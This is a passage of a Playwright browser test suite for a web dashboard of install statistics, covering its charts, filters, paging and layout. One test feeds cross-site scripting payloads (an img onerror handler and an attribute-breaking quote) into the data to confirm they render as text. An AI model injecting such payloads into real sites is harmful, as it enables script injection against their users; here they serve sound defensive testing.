// The dashboard page in headless Chromium, served by the real service binary (which runs on a
// PocketBase of its own, see pocketbase.mjs). The page's data requests are answered from known fixtures
// through request interception, so each behaviour is checked against exact numbers and texts;
// the last two tests read seeded stores through the service's own endpoints instead (the last
// one a store of 530 records with a service of its own).
//   node --test tests/browser/dashboard.test.mjs
// QH_BUILD_DIR names the build directory (default: build/ beside the sources). Screenshots of
// both themes and of a phone are left in <build>/screenshots/. Every process listens on loopback only.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import { randomBytes } from 'node:crypto';
import fs from 'node:fs';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { freePort, pocketBaseBinary, startPocketBase } from './pocketbase.mjs';

const here = path.dirname(fileURLToPath(import.meta.url));
const buildDir = path.resolve(process.env.QH_BUILD_DIR || path.join(here, '../../build'));
const chromiumPath = '/usr/bin/chromium';
// Keeps Chromium off the network: no background services, updates or sync.
const chromiumArgs = [
  '--headless', '--no-sandbox', '--disable-gpu', '--disable-quic', '--no-first-run',
  '--disable-background-networking', '--disable-component-update', '--disable-sync',
];

let chromium = null;
let missing = '';
try {
  ({ chromium } = await import('playwright-core'));
} catch {
  missing = 'playwright-core is not installed (npm ci --prefix tests/browser)';
}
for (const file of [chromiumPath, path.join(buildDir, 'quellhaven'), pocketBaseBinary()]) {
  if (!missing && !fs.existsSync(file)) missing = `${file} is missing`;
}
// scripts/test.sh installs everything; only a hand-run build may lack something.
if (missing && process.env.QH_REQUIRE_NODE_TESTS) throw new Error(missing);

// ---- processes ----

function startProcess(binary, env) {
  const child = spawn(binary, [], { env: { PATH: process.env.PATH, ...env }, stdio: ['ignore', 'pipe', 'pipe'] });
  child.output = '';
  child.stdout.on('data', (chunk) => { child.output += chunk; });
  child.stderr.on('data', (chunk) => { child.output += chunk; });
  return child;
}

async function waitForHttp(url, child) {
  const deadline = Date.now() + 15000;
  while (Date.now() < deadline) {
    if (child.exitCode !== null) throw new Error(`${child.spawnfile} exited:\n${child.output}`);
    try {
      await fetch(url);
      return;
    } catch {
      await new Promise((resolve) => setTimeout(resolve, 50));
    }
  }
  throw new Error(`${url} did not answer:\n${child.output}`);
}

// The service binary on a free loopback port, reading `store`; `env` adds settings.
async function startService(store, env = {}) {
  const port = await freePort();
  const child = startProcess(path.join(buildDir, 'quellhaven'), {
    LISTEN_ADDR: `127.0.0.1:${port}`, PB_URL: store.url, PB_IDENTITY: store.identity, PB_PASSWORD: store.password, ...env,
  });
  const url = `http://127.0.0.1:${port}`;
  await waitForHttp(`${url}/healthz`, child);
  return { process: child, url };
}

async function stopProcess(child) {
  if (!child || child.exitCode !== null) return;
  const exited = new Promise((resolve) => child.once('exit', resolve));
  child.kill('SIGTERM');
  await exited;
}

// ---- fixtures, in the shapes of /api/dashboard and /api/records ----

// The os_type values a report may carry.
const acceptedOsTypes = ['debian', 'ubuntu', 'alpine', 'devuan', 'fedora', 'rocky', 'alma', 'centos', 'opensuse', 'gentoo', 'openeuler'];

const text40 = 'E: Unable to locate package libfoo-dev12';
const text41 = text40 + 'X';

function record(fields) {
  return { random_id: randomBytes(8).toString('hex'), type: 'lxc', nsapp: 'nginx', status: 'sucess', created: '2026-12-16 10:00:00.000Z', ...fields };
}

function dashboardData(overrides = {}) {
  return {
    total_installs: 12345,
    success_count: 10000,
    failed_count: 2000,
    installing_count: 345,
    success_rate: 83.33333333333333,
    top_apps: [{ app: 'nginx', count: 500 }, { app: 'docker', count: 300 }, { app: 'plex', count: 20 }],
    os_distribution: [{ os: 'debian', count: 8000 }, { os: 'ubuntu', count: 4345 }],
    method_stats: [{ method: '', count: 10000 }, { method: 'advanced', count: 2345 }],
    pve_versions: [{ version: '8.2.4', count: 9000 }, { version: '', count: 45 }, { version: '7.4-17', count: 3300 }],
    type_stats: [{ type: 'lxc', count: 9000 }, { type: 'vm', count: 3345 }],
    error_analysis: Array.from({ length: 9 }, (_, i) => ({ pattern: `pattern ${i}`, count: 9 - i, apps: `app${i}a, app${i}b` })),
    failed_apps: [
      { app: 'plex', total_count: 20, failed_count: 5, failure_rate: 25 },
      ...Array.from({ length: 8 }, (_, i) => ({ app: `flaky${i}`, total_count: 3, failed_count: 1, failure_rate: 33.33333333333333 })),
    ],
    recent_records: [
      record({ os_type: 'debian', os_version: '12', core_count: 2, ram_size: 2048, disk_size: 8, pve_version: '8.2.4' }),
      record({ nsapp: 'docker', status: 'failed', os_type: 'ubuntu', os_version: '24.04', core_count: 4, ram_size: 4096, disk_size: 16,
        exit_code: 6, error: 'curl: (6) Could not resolve host: download.docker.com', method: 'advanced' }),
      record({ nsapp: 'plex', type: 'vm', os_type: 'debian', os_version: '12', core_count: 2, ram_size: 1536, disk_size: 32 }),
      record({ nsapp: 'alpine-app', status: 'installing', os_type: 'alpine', os_version: '3.20', core_count: 1, ram_size: 512, disk_size: 2 }),
      record({ nsapp: 'noos', status: 'unknown' }),
    ],
    daily_stats: [
      { date: '2026-12-14', success: 3, failed: 1 },
      { date: '2026-12-15', success: 5, failed: 0 },
      { date: '2026-12-16', success: 2, failed: 2 },
    ],
    ...overrides,
  };
}

function emptyDashboard() {
  return dashboardData({
    total_installs: 0, success_count: 0, failed_count: 0, installing_count: 0, success_rate: 0,
    top_apps: [], os_distribution: [], method_stats: [], pve_versions: [], type_stats: [],
    error_analysis: [], failed_apps: [], recent_records: null,
    daily_stats: [{ date: '2026-12-16', success: 0, failed: 0 }],
  });
}

function recordsPage(records, { page = 1, limit = 50, total = records.length } = {}) {
  return { limit, page, records, total, total_pages: Math.floor((total + limit - 1) / limit) };
}

function json(body, status = 200) {
  return { status, contentType: 'application/json', body: JSON.stringify(body) };
}

// ---- the service, the store and the browser, shared by all tests ----

let store;
let serviceProcess;
let base;
let browser;

describe('dashboard page in Chromium', { skip: missing || false, timeout: 180000 }, () => {
  before(async () => {
    store = await startPocketBase();

    ({ process: serviceProcess, url: base } = await startService(store));

    // playwright-core gives each launch a fresh, empty profile directory of its own.
    browser = await chromium.launch({ executablePath: chromiumPath, headless: true, args: chromiumArgs });
  });

  after(async () => {
    await browser?.close();
    await stopProcess(serviceProcess);
    await store?.stop();
  });

  // Opens "/" in a fresh browser context. `dashboard` and `records` answer the page's two data
  // requests: a fixture object or a function of the request URL returning one (or a route
  // fulfilment via json(), or 'abort'). Returns the page and what it requested and logged.
  async function openDashboard(t, { dashboard = dashboardData(), records = null, beforeLoad = null,
    viewport = { width: 1400, height: 1000 }, address = '/' } = {}) {
    const context = await browser.newContext({ locale: 'en-US', acceptDownloads: true, viewport });
    t.after(() => context.close());
    const page = await context.newPage();
    const seen = { dashboard: [], records: [], errors: [], responses: [] };
    page.on('console', (message) => { if (message.type() === 'error') seen.errors.push(message.text()); });
    page.on('pageerror', (error) => seen.errors.push(String(error)));
    page.on('response', (response) => seen.responses.push(response));

    const answer = async (route, fixture, fallback) => {
      const url = new URL(route.request().url());
      let result = typeof fixture === 'function' ? fixture(url) : fixture;
      if (result === null || result === undefined) result = fallback(url);
      if (result === 'abort') return route.abort('connectionrefused');
      return route.fulfill(result.status && result.body !== undefined ? result : json(result));
    };
    await page.route((url) => url.pathname === '/api/dashboard', (route) => {
      seen.dashboard.push(new URL(route.request().url()));
      return answer(route, dashboard, () => dashboardData());
    });
    await page.route((url) => url.pathname === '/api/records', (route) => {
      seen.records.push(new URL(route.request().url()));
      return answer(route, records, () => recordsPage(dashboardData().recent_records));
    });
    if (beforeLoad) await beforeLoad(page);
    await page.goto(`${base}${address}`);
    return { page, seen };
  }

  // Waits until the element's text is `expected` (or matches it, for a RegExp).
  async function waitText(page, selector, expected) {
    const matcher = expected instanceof RegExp ? { source: expected.source, flags: expected.flags } : { text: expected };
    try {
      await page.waitForFunction(([sel, m]) => {
        const el = document.querySelector(sel);
        if (!el) return false;
        return m.text !== undefined ? el.textContent === m.text : new RegExp(m.source, m.flags).test(el.textContent);
      }, [selector, matcher], { timeout: 10000 });
    } catch {
      const actual = await page.locator(selector).textContent().catch(() => '(missing)');
      assert.fail(`${selector}: expected ${expected}, found ${JSON.stringify(actual)}`);
    }
  }

  const texts = (page, selector) => page.locator(selector).allTextContents();
  const tableRows = (page) => page.$$eval('#recordsBody tr', (rows) => rows.map((row) => [...row.cells].map((cell) => cell.textContent)));

  async function expectChartsDrawn(page) {
    const charts = await page.evaluate(() => ['dailyChart', 'statusChart', 'appsChart', 'osChart', 'methodChart'].map((id) => {
      const chart = Chart.getChart(document.getElementById(id));
      return chart ? { id, type: chart.config.type, labels: chart.data.labels, data: chart.data.datasets.map((d) => d.data) } : { id };
    }));
    for (const chart of charts) assert.ok(chart.type, `${chart.id} is not drawn`);
    return Object.fromEntries(charts.map((c) => [c.id, c]));
  }

  test('cards, host versions, digests and charts show the dashboard answer', async (t) => {
    const { page, seen } = await openDashboard(t);
    await waitText(page, '#pageInfo', 'Page 1 of 1 (5 total)');

    const cards = await page.$$eval('.stats-grid .card', (cards) => cards.map((c) => [c.children[0].textContent, c.children[1].textContent]));
    assert.deepEqual(cards, [
      ['Total Installations', '12,345'], ['Successful', '10,000'], ['Failed', '2,000'],
      ['In Progress', '345'], ['Unknown', '0'], ['Success Rate', '83.3%'], ['LXC / VM', '9,000 / 3,345'],
    ]);
    assert.match(await page.textContent('#lastUpdate'), /^Updated: \d/);
    assert.equal(await page.isVisible('#errorBanner'), false);
    assert.deepEqual(await texts(page, '.pve-badge'), ['PVE 8.2.4 9,000', 'PVE unknown 45', 'PVE 7.4-17 3,300']);

    const errors = await page.$$eval('.error-item', (items) => items.map((i) => [
      i.querySelector('.error-pattern').textContent, i.querySelector('.error-apps').textContent, i.querySelector('.error-count').textContent]));
    assert.equal(errors.length, 8);
    assert.deepEqual(errors[0], ['pattern 0', 'Affects: app0a, app0b', '9 apps']);
    const tiles = await page.$$eval('.failed-tile', (tiles) => tiles.map((t) => [...t.children].map((c) => c.textContent)));
    assert.equal(tiles.length, 8);
    assert.deepEqual(tiles[0], ['plex', '25.0%', '5 / 20 failed']);
    assert.deepEqual(tiles[1], ['flaky0', '33.3%', '1 / 3 failed']);

    const charts = await expectChartsDrawn(page);
    assert.equal(charts.dailyChart.type, 'line');
    assert.deepEqual(charts.dailyChart.labels, ['12-14', '12-15', '12-16']);
    assert.deepEqual(charts.dailyChart.data, [[3, 5, 2], [1, 0, 2]]);
    assert.equal(charts.statusChart.type, 'doughnut');
    assert.deepEqual(charts.statusChart.data, [[10000, 2000, 345, 0]]);
    assert.deepEqual(charts.appsChart.labels, ['nginx', 'docker', 'plex']);
    assert.equal(charts.osChart.type, 'pie');
    assert.deepEqual(charts.methodChart.labels, ['default', 'advanced']);
    assert.deepEqual(seen.errors, []);

    // The chart library came from the service itself, cacheable for a long time.
    const library = seen.responses.find((r) => new URL(r.url()).pathname.startsWith('/assets/chart-'));
    assert.ok(library, 'the chart library was not requested');
    assert.equal(new URL(library.url()).origin, base);
    assert.equal(library.status(), 200);
    assert.match(library.headers()['cache-control'], /max-age=31536000/);
    assert.deepEqual(seen.dashboard.map((u) => u.search), ['?days=30']);
  });

  test('on a phone 390 px wide nothing is wider than the screen', async (t) => {
    const longName = 'a-very-long-application-name-for-a-phone';
    const dashboard = dashboardData({ top_apps: [...dashboardData().top_apps, { app: longName, count: 10 }] });
    const { page } = await openDashboard(t, { dashboard, viewport: { width: 390, height: 844 } });
    await waitText(page, '#pageInfo', 'Page 1 of 1 (5 total)');
    await expectChartsDrawn(page);
    const layout = await page.evaluate(() => {
      const width = document.documentElement.clientWidth;
      const wide = [];
      for (const element of document.querySelectorAll('body *')) {
        // What a box scrolls or clips inside itself (the record table) does not widen the page.
        let inside = false;
        for (let parent = element.parentElement; parent && parent !== document.body; parent = parent.parentElement) {
          if (getComputedStyle(parent).overflowX !== 'visible') { inside = true; break; }
        }
        const box = element.getBoundingClientRect();
        if (!inside && box.width > 0 && box.right > width + 0.5) {
          wide.push(`${element.tagName.toLowerCase()}#${element.id}.${element.className}: ${Math.round(box.width)} px wide, ends at ${Math.round(box.right)}`);
        }
      }
      return { width, scrollWidth: document.documentElement.scrollWidth, wide: wide.slice(0, 10) };
    });
    assert.equal(layout.width, 390);
    assert.deepEqual(layout.wide, []);
    assert.ok(layout.scrollWidth <= layout.width, `the page scrolls sideways: ${layout.scrollWidth} px for ${layout.width}`);

    // The record table scrolls inside its card, and says so.
    const table = await page.evaluate(() => {
      const wrap = document.getElementById('tableWrap');
      return { scrolls: wrap.scrollWidth > wrap.clientWidth, overflow: getComputedStyle(wrap).overflowX };
    });
    assert.deepEqual(table, { scrolls: true, overflow: 'auto' });
    assert.equal(await page.isVisible('#tableHint'), true);
    // Long application names are cut on the axis, so the bars keep most of the chart's width.
    const axis = await page.evaluate(() => {
      const chart = Chart.getChart(document.getElementById('appsChart'));
      return { ticks: chart.scales.y.ticks.map((t) => t.label), axis: chart.scales.y.width, canvas: chart.width };
    });
    assert.deepEqual(axis.ticks, ['nginx', 'docker', 'plex', 'a-very-long-app…']);
    assert.ok(axis.axis < axis.canvas / 2, JSON.stringify(axis));
    await page.waitForFunction(() => Object.values(Chart.instances).every((chart) => !Chart.animator.running(chart)));
    fs.mkdirSync(path.join(buildDir, 'screenshots'), { recursive: true });
    await page.screenshot({ path: path.join(buildDir, 'screenshots', 'dashboard-phone.png'), fullPage: true });
  });

  test('at full width the table fits and the hint stays hidden', async (t) => {
    const { page } = await openDashboard(t);
    await waitText(page, '#pageInfo', 'Page 1 of 1 (5 total)');
    assert.equal(await page.isVisible('#tableHint'), false);
  });

  test('an empty store shows zeros and the empty-state texts', async (t) => {
    const absent = emptyDashboard();
    for (const key of ['pve_versions', 'type_stats', 'error_analysis', 'failed_apps', 'recent_records']) delete absent[key];
    for (const [name, dashboard] of [['empty lists', emptyDashboard()], ['absent lists', absent]]) {
      await t.test(name, async (t) => {
        const { page, seen } = await openDashboard(t, { dashboard, records: recordsPage([]) });
        await waitText(page, '#pageInfo', 'Page 1 of 1 (0 total)');
        assert.deepEqual(await texts(page, '.stat-value'), ['0', '0', '0', '0', '0', '0.0%', '-']);
        assert.equal(await page.textContent('#pveVersions'), 'No version data');
        assert.equal(await page.textContent('#errorAnalysis'), 'No errors recorded');
        assert.equal(await page.textContent('#failedApps'), 'No failures recorded');
        assert.deepEqual(await tableRows(page), [['No records found']]);
        assert.equal(await page.isDisabled('#prevBtn'), true);
        assert.equal(await page.isDisabled('#nextBtn'), true);
        assert.deepEqual(await page.$$eval('#filterOs option', (o) => o.map((x) => x.textContent)), ['All OS', ...acceptedOsTypes]);
        await expectChartsDrawn(page);
        assert.deepEqual(seen.errors, []);
      });
    }
  });

  test('markup in the data is shown as text and never runs', async (t) => {
    const attack = '<img src=x onerror="window.__pwned=1">';
    const quote = '" onmouseover="window.__pwned=2" x="';
    const evil = record({
      nsapp: attack, status: quote, os_type: quote, os_version: attack, type: attack, method: attack,
      error: attack + quote, pve_version: attack,
    });
    const dashboard = dashboardData({
      pve_versions: [{ version: attack, count: 1 }],
      error_analysis: [{ pattern: attack, count: 1, apps: quote }],
      failed_apps: [{ app: attack, total_count: 1, failed_count: 1, failure_rate: 100 }],
      recent_records: [evil],
    });
    const { page } = await openDashboard(t, { dashboard, records: recordsPage([evil]) });
    await waitText(page, '#pageInfo', 'Page 1 of 1 (1 total)');
    await page.hover('#recordsBody td:nth-child(9)');
    await page.hover('#recordsBody .status-badge');
    await page.waitForTimeout(200);

    assert.equal(await page.evaluate(() => window.__pwned), undefined);
    assert.equal(await page.locator('img').count(), 0);
    assert.equal(await page.textContent('.pve-badge'), `PVE ${attack} 1`);
    assert.equal(await page.textContent('.error-pattern'), attack);
    assert.equal(await page.textContent('.error-apps'), `Affects: ${quote}`);
    assert.equal(await page.textContent('.failed-app'), attack);
    const [row] = await tableRows(page);
    assert.deepEqual(row.slice(1, 6), [attack, quote, `${quote} ${attack}`, attack, attack]);
    assert.equal(row[8], [...(attack + quote)].slice(0, 40).join('') + '...');
    assert.equal(await page.getAttribute('#recordsBody td:nth-child(9)', 'title'), attack + quote);
    assert.equal(await page.getAttribute('#recordsBody .status-badge', 'onmouseover'), null);
    assert.deepEqual(await page.$$eval('#filterOs option', (o) => o.map((x) => x.value)), ['', ...acceptedOsTypes]);
    // The application links of the digests carry the name as text and in their address only.
    assert.equal(await page.getAttribute('.failed-app a', 'data-app'), attack);
    assert.equal(new URL(await page.getAttribute('.failed-app a', 'href'), base).searchParams.get('app'), attack);
  });

  test('table cells: resources, exit code, error cut and status badges', async (t) => {
    // Times as the store writes them (UTC); the cell shows date and time to the second.
    const rows = [
      { fields: { nsapp: 'nginx', status: 'sucess', os_type: 'debian', os_version: '12', core_count: 2, ram_size: 1536, disk_size: 8, error: text40,
        created: '2026-12-16 23:59:58.123Z' },
        cells: ['2026-12-16 23:59:58 UTC', 'nginx', 'Success', 'debian 12', 'lxc', '', '2C / 2G / 8GB', '-', text40], title: text40, badge: 'status-badge sucess' },
      { fields: { nsapp: '', status: 'failed', type: '', method: 'advanced', exit_code: 1, error: text41, created: '2027-01-01 00:00:00.000Z' },
        cells: ['2027-01-01 00:00:00 UTC', '-', 'Failed', '- ', '-', 'advanced', '-', '1', `${text40}...`], title: text41, badge: 'status-badge failed' },
      { fields: { status: 'installing', type: 'vm', core_count: 4, ram_size: 0, disk_size: 0, exit_code: 0, created: '' },
        cells: ['-', 'nginx', 'Installing', '- ', 'vm', '', '4C / ? / ?GB', '-', ''], title: '', badge: 'status-badge installing' },
      { fields: { status: 'unknown', ram_size: 2560, created: '2026-03-08 07:05:09Z' },
        cells: ['2026-03-08 07:05:09 UTC', 'nginx', 'Unknown', '- ', 'lxc', '', '?C / 3G / ?GB', '-', ''], title: '', badge: 'status-badge unknown' },
      { fields: { status: '', disk_size: 32, ram_size: 512 },
        cells: ['2026-12-16 10:00:00 UTC', 'nginx', '-', '- ', 'lxc', '', '?C / 1G / 32GB', '-', ''], title: '', badge: 'status-badge unknown' },
      { fields: { status: 'odd', method: '' },
        cells: ['2026-12-16 10:00:00 UTC', 'nginx', 'odd', '- ', 'lxc', '', '-', '-', ''], title: '', badge: 'status-badge odd' },
    ];
    const records = rows.map((r) => record(r.fields));
    const { page } = await openDashboard(t, { records: recordsPage(records) });
    await waitText(page, '#pageInfo', `Page 1 of 1 (${rows.length} total)`);

    assert.deepEqual(await tableRows(page), rows.map((r) => r.cells));
    assert.deepEqual(await page.$$eval('#recordsBody td:nth-child(1)', (cells) => cells.map((c) => c.title)), records.map((r) => r.created));
    assert.deepEqual(await page.$$eval('#recordsBody td:nth-child(9)', (cells) => cells.map((c) => c.title)), rows.map((r) => r.title));
    assert.deepEqual(await page.$$eval('#recordsBody .status-badge', (b) => b.map((x) => x.className)), rows.map((r) => r.badge));
    // Success, failure and installing are tinted with their accents; other statuses are not.
    const colours = await page.$$eval('#recordsBody .status-badge', (b) => b.map((x) => getComputedStyle(x).color));
    assert.deepEqual(colours, ['rgb(63, 185, 80)', 'rgb(248, 81, 73)', 'rgb(210, 153, 34)', 'rgb(139, 148, 158)', 'rgb(139, 148, 158)',
      'rgb(139, 148, 158)']);
  });

  test('filters request /api/records with their values, from page 1', async (t) => {
    const { page, seen } = await openDashboard(t, {
      records: (url) => recordsPage([record({ nsapp: `page${url.searchParams.get('page')}` })], { page: Number(url.searchParams.get('page')), total: 120 }),
    });
    await waitText(page, '#pageInfo', 'Page 1 of 3 (120 total)');
    assert.deepEqual(await page.$$eval('#filterOs option', (o) => o.map((x) => [x.value, x.textContent])),
      [['', 'All OS'], ...acceptedOsTypes.map((os) => [os, os])]);
    // Every stored status, the success one under its stored spelling.
    assert.deepEqual(await page.$$eval('#filterStatus option', (o) => o.map((x) => [x.value, x.textContent])),
      [['', 'All Status'], ['sucess', 'Success'], ['failed', 'Failed'], ['installing', 'Installing'], ['unknown', 'Unknown']]);
    const lastQuery = () => seen.records.at(-1).search;
    assert.equal(lastQuery(), '?page=1&limit=50');

    await page.click('#nextBtn');
    await waitText(page, '#pageInfo', 'Page 2 of 3 (120 total)');

    const before = seen.records.length;
    await page.locator('#filterApp').pressSequentially('a b&');
    await waitFor(() => seen.records.length === before + 4, () => seen.records.map((u) => u.search));
    await waitText(page, '#pageInfo', 'Page 1 of 3 (120 total)');
    assert.deepEqual(seen.records.slice(before).map((u) => u.search),
      ['?page=1&limit=50&app=a', '?page=1&limit=50&app=a%20', '?page=1&limit=50&app=a%20b', '?page=1&limit=50&app=a%20b%26']);

    await page.selectOption('#filterStatus', 'failed');
    await waitFor(() => lastQuery() === '?page=1&limit=50&status=failed&app=a%20b%26', lastQuery);
    await page.selectOption('#filterOs', 'ubuntu');
    await waitFor(() => lastQuery() === '?page=1&limit=50&status=failed&app=a%20b%26&os=ubuntu', lastQuery);
    await page.locator('#searchId').fill('0123abcd');
    await waitFor(() => lastQuery() === '?page=1&limit=50&status=failed&app=a%20b%26&os=ubuntu&random_id=0123abcd', lastQuery);
    await page.locator('#searchId').fill('');
    await waitFor(() => lastQuery() === '?page=1&limit=50&status=failed&app=a%20b%26&os=ubuntu', lastQuery);

    // A refresh keeps the view: every filter and the page stay.
    await page.click('#nextBtn');
    await waitFor(() => lastQuery() === '?page=2&limit=50&status=failed&app=a%20b%26&os=ubuntu', lastQuery);
    await page.click('#refreshBtn');
    await waitFor(() => seen.dashboard.length === 2, () => seen.dashboard.length);
    await waitFor(() => seen.records.length >= 2 && lastQuery() === '?page=2&limit=50&status=failed&app=a%20b%26&os=ubuntu', lastQuery);
    assert.equal(await page.inputValue('#filterOs'), 'ubuntu');
    assert.equal(await page.inputValue('#filterApp'), 'a b&');

    // So does a new time range, which asks for that many days.
    // A new time range asks for that many days and returns the table to page 1.
    await page.selectOption('#timeRange', '7');
    await waitFor(() => seen.dashboard.length === 3, () => seen.dashboard.map((u) => u.search));
    assert.equal(seen.dashboard.at(-1).search, '?days=7');
    await waitFor(() => lastQuery() === '?page=1&limit=50&status=failed&app=a%20b%26&os=ubuntu', lastQuery);
  });

  test('paging buttons step through the pages and stop at the ends', async (t) => {
    let failPage = 0;
    const { page, seen } = await openDashboard(t, {
      records: (url) => {
        const n = Number(url.searchParams.get('page'));
        if (n === failPage) return json({ error: 'x' }, 500);
        return recordsPage([record({ nsapp: `page${n}` })], { page: n, total: 120 });
      },
    });
    const state = async () => [await page.textContent('#pageInfo'), await page.isDisabled('#prevBtn'), await page.isDisabled('#nextBtn'), (await tableRows(page))[0][1]];

    await waitText(page, '#pageInfo', 'Page 1 of 3 (120 total)');
    assert.deepEqual(await state(), ['Page 1 of 3 (120 total)', true, false, 'page1']);
    await page.click('#nextBtn');
    await waitText(page, '#pageInfo', 'Page 2 of 3 (120 total)');
    assert.deepEqual(await state(), ['Page 2 of 3 (120 total)', false, false, 'page2']);
    await page.click('#nextBtn');
    await waitText(page, '#pageInfo', 'Page 3 of 3 (120 total)');
    assert.deepEqual(await state(), ['Page 3 of 3 (120 total)', false, true, 'page3']);

    // At the ends the steps do nothing.
    const requests = seen.records.length;
    await page.evaluate(() => nextPage());
    await page.waitForTimeout(200);
    assert.equal(seen.records.length, requests);

    await page.click('#prevBtn');
    await waitText(page, '#pageInfo', 'Page 2 of 3 (120 total)');
    await page.click('#prevBtn');
    await waitText(page, '#pageInfo', 'Page 1 of 3 (120 total)');
    assert.deepEqual(await state(), ['Page 1 of 3 (120 total)', true, false, 'page1']);
    await page.evaluate(() => prevPage());
    await page.waitForTimeout(200);
    assert.equal(seen.records.length, requests + 2);

    // A failed page request leaves the table and the paging text as they were.
    failPage = 2;
    await page.click('#nextBtn');
    await waitFor(() => seen.records.length === requests + 3, () => seen.records.length);
    await page.waitForTimeout(200);
    assert.equal(await page.textContent('#pageInfo'), 'Page 1 of 3 (120 total)');
    assert.equal((await tableRows(page))[0][1], 'page1');
    assert.ok(seen.errors.some((e) => e.includes('Record request failed')), seen.errors.join('\n'));
  });

  test('the cards add up to the total and a cut window says so', async (t) => {
    const counts = { success_count: 600, failed_count: 200, installing_count: 150 };
    const unknown = 50;
    const total = counts.success_count + counts.failed_count + counts.installing_count + unknown;
    const fixture = dashboardData({ ...counts, total_installs: total });
    const withHeader = (headers) => ({ status: 200, contentType: 'application/json', headers, body: JSON.stringify(fixture) });
    const number = (n) => n.toLocaleString('en-US');
    for (const [name, headers, note] of [
      ['cut', { 'X-Statistics-Cut': `${total} of 12345` }, `newest ${number(total)} of ${number(12345)}`],
      ['not cut', {}, null],
      ['unreadable header', { 'X-Statistics-Cut': 'lots' }, null],
    ]) {
      await t.test(name, async (t) => {
        const { page } = await openDashboard(t, { dashboard: withHeader(headers) });
        await waitText(page, '#totalInstalls', number(total));
        const shown = {};
        for (const id of ['totalInstalls', 'successCount', 'failedCount', 'installingCount', 'unknownCount']) {
          shown[id] = Number((await page.textContent(`#${id}`)).replace(/,/g, ''));
        }
        assert.equal(shown.unknownCount, unknown);
        assert.equal(shown.successCount + shown.failedCount + shown.installingCount + shown.unknownCount, shown.totalInstalls);
        assert.equal(await page.isVisible('#statisticsCut'), note !== null);
        if (note) assert.equal(await page.textContent('#statisticsCut'), note);

        const charts = await expectChartsDrawn(page);
        assert.deepEqual(charts.statusChart.data, [[counts.success_count, counts.failed_count, counts.installing_count, unknown]]);
        // One spelling of success everywhere it shows: chart, filter and badge.
        await waitText(page, '#pageInfo', 'Page 1 of 1 (5 total)');
        const successFilter = await page.$eval('#filterStatus option[value="sucess"]', (o) => o.textContent);
        const successBadge = await page.$eval('#recordsBody .status-badge.sucess', (b) => b.textContent);
        assert.equal(charts.statusChart.labels[0], successFilter);
        assert.equal(successBadge, successFilter);
        assert.ok(!charts.statusChart.labels.includes('sucess'));
        assert.ok(charts.statusChart.labels.length === 4 && charts.statusChart.labels[3].toLowerCase() === 'unknown');
      });
    }
  });

  test('the view lives in the address: reload, back and shared links', async (t) => {
    const { page, seen } = await openDashboard(t, {
      address: '/?days=7&app=nginx&status=failed&os=debian&random_id=abc&page=2',
      records: (url) => recordsPage([record({ nsapp: url.searchParams.get('app') || 'any' })], { page: Number(url.searchParams.get('page')), total: 120 }),
    });
    const lastQuery = () => seen.records.at(-1)?.search;
    const controls = () => page.evaluate(() => ['timeRange', 'filterApp', 'filterStatus', 'filterOs', 'searchId']
      .map((id) => document.getElementById(id).value));
    const address = () => page.evaluate(() => location.search);

    await waitText(page, '#pageInfo', 'Page 2 of 3 (120 total)');
    assert.deepEqual(seen.dashboard.map((u) => u.search), ['?days=7']);
    assert.equal(lastQuery(), '?page=2&limit=50&status=failed&app=nginx&os=debian&random_id=abc');
    assert.deepEqual(await controls(), ['7', 'nginx', 'failed', 'debian', 'abc']);

    // A change is a new history entry; a run of keystrokes in one field is one entry.
    await page.selectOption('#filterStatus', 'unknown');
    await waitFor(() => lastQuery() === '?page=1&limit=50&status=unknown&app=nginx&os=debian&random_id=abc', lastQuery);
    assert.equal(await address(), '?days=7&app=nginx&status=unknown&os=debian&random_id=abc');
    await page.locator('#filterApp').press('End');
    await page.locator('#filterApp').pressSequentially('x1');
    await waitFor(() => lastQuery() === '?page=1&limit=50&status=unknown&app=nginxx1&os=debian&random_id=abc', lastQuery);
    assert.equal(await address(), '?days=7&app=nginxx1&status=unknown&os=debian&random_id=abc');

    await page.reload();
    await waitFor(() => lastQuery() === '?page=1&limit=50&status=unknown&app=nginxx1&os=debian&random_id=abc', lastQuery);
    assert.deepEqual(await controls(), ['7', 'nginxx1', 'unknown', 'debian', 'abc']);

    await page.goBack();
    await waitFor(() => lastQuery() === '?page=1&limit=50&status=unknown&app=nginx&os=debian&random_id=abc', lastQuery);
    assert.deepEqual(await controls(), ['7', 'nginx', 'unknown', 'debian', 'abc']);
    await page.goBack();
    await waitFor(() => lastQuery() === '?page=2&limit=50&status=failed&app=nginx&os=debian&random_id=abc', lastQuery);
    assert.deepEqual(await controls(), ['7', 'nginx', 'failed', 'debian', 'abc']);
    await waitText(page, '#pageInfo', 'Page 2 of 3 (120 total)');

    // Back over a change of the time range asks for the earlier range again.
    await page.selectOption('#timeRange', '90');
    await waitFor(() => seen.dashboard.at(-1).search === '?days=90', () => seen.dashboard.map((u) => u.search));
    assert.equal(await address(), '?days=90&app=nginx&status=failed&os=debian&random_id=abc');
    await page.goBack();
    await waitFor(() => seen.dashboard.at(-1).search === '?days=7', () => seen.dashboard.map((u) => u.search));
    assert.equal(await page.inputValue('#timeRange'), '7');

    // Values the page does not offer fall back to the defaults.
    await page.goto(`${base}/?days=8&status=sucesss&os=windows&page=-3`);
    await waitFor(() => seen.dashboard.at(-1).search === '?days=30' && lastQuery() === '?page=1&limit=50', lastQuery);
    assert.deepEqual(seen.errors, []);
  });

  test('an application in a chart or a digest opens the table filtered to it', async (t) => {
    const { page, seen } = await openDashboard(t);
    const lastQuery = () => seen.records.at(-1)?.search;
    await waitText(page, '#pageInfo', 'Page 1 of 1 (5 total)');
    const fixture = dashboardData();

    // The failure ranking and the error patterns open the application's failures.
    await page.click('.failed-tile >> nth=0 >> a');
    const firstFailing = fixture.failed_apps[0].app;
    await waitFor(() => lastQuery() === `?page=1&limit=50&status=failed&app=${firstFailing}`, lastQuery);
    assert.equal(await page.evaluate(() => location.search), `?app=${firstFailing}&status=failed`);

    const secondApp = fixture.error_analysis[0].apps.split(', ')[1];
    await page.click(`.error-item >> nth=0 >> a >> text=${secondApp}`);
    await waitFor(() => lastQuery() === `?page=1&limit=50&status=failed&app=${secondApp}`, lastQuery);

    // A bar of the top applications opens all of that application's records.
    await page.selectOption('#filterOs', 'alpine');
    const bar = 1;
    await page.locator('#appsChart').scrollIntoViewIfNeeded();
    await page.waitForFunction(() => !Chart.animator.running(Chart.getChart(document.getElementById('appsChart'))));
    const point = await page.evaluate((index) => {
